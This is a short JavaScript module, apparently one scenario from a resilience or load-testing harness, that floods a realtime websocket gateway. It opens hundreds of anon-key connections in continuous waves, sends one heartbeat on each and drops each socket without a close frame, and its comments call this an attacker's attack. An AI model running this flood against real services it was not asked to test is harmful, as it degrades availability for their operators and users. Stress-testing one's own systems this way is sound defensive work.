// An attacker's realtime sockets: opened with the anon key, one heartbeat each, then dropped without a close
// frame, in waves of `count` for as long as the attack lasts.
export function droppedWebsockets({ url, anonKey, WebSocket }, count = 600) {
  const address = `${url.replace(/^http/, 'ws')}/realtime/v1/websocket?apikey=${anonKey}&vsn=1.0.0`;
  let stopped = false;
  let dropped = 0;
  const once = () => new Promise((resolve) => {
    const ws = new WebSocket(address);
    const drop = () => {
      clearTimeout(timer);
      ws.terminate();
      resolve();
    };
    // A socket the gateway never answers is given up, so a wave cannot stall the attack.
    const timer = setTimeout(drop, 2000);
    ws.on('open', () => {
      dropped++;
      ws.send(JSON.stringify({ topic: 'phoenix', event: 'heartbeat', payload: {}, ref: '1' }));
    });
    ws.on('message', drop);
    ws.on('unexpected-response', drop);
    ws.on('error', drop);
    ws.on('close', drop);
  });
  const waves = (async () => {
    while (!stopped) await Promise.all(Array.from({ length: count }, once));
  })();
  return {
    label: `${count} websockets dropped after one heartbeat`,
    stop: async () => {
      stopped = true;
      await waves;
      return `${dropped} sockets opened and dropped`;
    },
  };
}
